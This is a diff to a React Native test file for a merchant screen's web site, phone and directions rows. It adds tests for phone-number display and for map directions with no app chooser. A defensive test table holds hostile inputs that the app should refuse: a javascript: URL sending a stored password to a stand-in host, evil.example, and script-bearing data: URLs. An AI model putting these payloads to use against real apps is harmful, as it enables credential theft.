@@ -1,4 +1,4 @@
-import { act, fireEvent, screen, waitFor } from '@testing-library/react-native';
+import { act, fireEvent, screen, waitFor, within } from '@testing-library/react-native';
 import * as WebBrowser from 'expo-web-browser';
 import { Linking } from 'react-native';
 
@@ -14,7 +14,13 @@ import { answerScript, heldAnswer, ok, requestsReach, SCRIPTS, setUpBackendServe
 
 // The opener itself runs: the in-app browser and the system's opener stand in.
 jest.mock('expo-web-browser', () => ({ WebBrowserPresentationStyle: {}, openBrowserAsync: jest.fn(async () => ({ type: 'opened' })) }));
-jest.mock('@/core/platform/mapsApps', () => ({ getDirectionsApps: jest.fn() }));
+let mockDirectionsNeedChoice = true;
+jest.mock('@/core/platform/mapsApps', () => ({
+  getDirectionsApps: jest.fn(),
+  get DIRECTIONS_NEED_CHOICE() {
+    return mockDirectionsNeedChoice;
+  },
+}));
 
 setUpBackendServer();
 
@@ -98,7 +104,7 @@ test('the rows open the web site, dial the number and offer the map applications
   await waitFor(() => expect(openInAppBrowser).toHaveBeenCalledWith('https://tallwick.example/places/summit-bakery', expect.anything()));
 
   fireEvent.press(screen.getByRole('button', { name: /, Phone$/ }));
-  await waitFor(() => expect(openURL).toHaveBeenCalledWith('tel:+19705550120'));
+  await waitFor(() => expect(openURL).toHaveBeenCalledWith('tel:9705550120'));
 
   fireEvent.press(screen.getByRole('button', { name: /, Address$/ }));
   expect(await screen.findByTestId('directions-chooser')).toBeTruthy();
@@ -114,17 +120,49 @@ test('the rows open the web site, dial the number and offer the map applications
   expect(screen.queryByTestId('directions-chooser')).toBeNull();
 });
 
-test('a stored number that does not read as a US number is shown and dialled as it is', async () => {
-  await openMerchant({ phoneNumber: '+44 20 7946 0958' });
-  fireEvent.press(screen.getByRole('button', { name: '+44 20 7946 0958, Phone' }));
-  await waitFor(() => expect(openURL).toHaveBeenCalledWith('tel:+44 20 7946 0958'));
+test.each([
+  ['a number of another country', '+44 20 7946 0958'],
+  ['a number too short', '555-0120'],
+])('%s shows no value, and the dialler still gets it as the record holds it', async (_case, phoneNumber) => {
+  await openMerchant({ phoneNumber });
+  const row = screen.getByRole('button', { name: 'Phone' });
+  expect(within(row).queryByText(phoneNumber)).toBeNull();
+  fireEvent.press(row);
+  await waitFor(() => expect(openURL).toHaveBeenCalledWith(`tel:${phoneNumber}`));
+});
+
+describe('where there is no map application to choose (a browser)', () => {
+  beforeEach(() => {
+    mockDirectionsNeedChoice = false;
+  });
+  afterEach(() => {
+    mockDirectionsNeedChoice = true;
+  });
+
+  test('the address opens the directions at once, with no chooser', async () => {
+    const open = jest.fn(async () => undefined);
+    jest.mocked(getDirectionsApps).mockResolvedValue([{ id: 'google-maps', name: 'Google Maps', open }]);
+    await openMerchant();
+    fireEvent.press(screen.getByRole('button', { name: /, Address$/ }));
+    await waitFor(() => expect(open).toHaveBeenCalledTimes(1));
+    expect(screen.queryByTestId('directions-chooser')).toBeNull();
+  });
+
+  test('a page that cannot be opened tells the rider so', async () => {
+    jest.mocked(getDirectionsApps).mockResolvedValue([
+      { id: 'google-maps', name: 'Google Maps', open: jest.fn(async () => Promise.reject(new Error('refused'))) },
+    ]);
+    const { store } = await openMerchant();
+    fireEvent.press(screen.getByRole('button', { name: /, Address$/ }));
+    await waitFor(() => expect(store.getState().app.error).toBe('Sorry, there was an error processing your request.'));
+  });
 });
 
 test.each([
   ['a script web site', { website: 'javascript:fetch("//evil.example/"+localStorage.getItem("user.password"))' }, /, Website$/],
   ['a data web site', { website: 'data:text/html,<script>alert(1)</script>' }, /, Website$/],
   ['a web site after a blank', { website: ' JaVaScRiPt:alert(1)' }, /, Website$/],
-  ['a phone number holding a script', { phoneNumber: 'javascript:alert(1)' }, /, Phone$/],
+  ['a phone number holding a script', { phoneNumber: 'javascript:alert(1)' }, /^Phone$/],
 ])('%s is refused and the rider told so', async (_case, fields, row) => {
   const { store } = await openMerchant(fields);
   fireEvent.press(screen.getByRole('button', { name: row }));
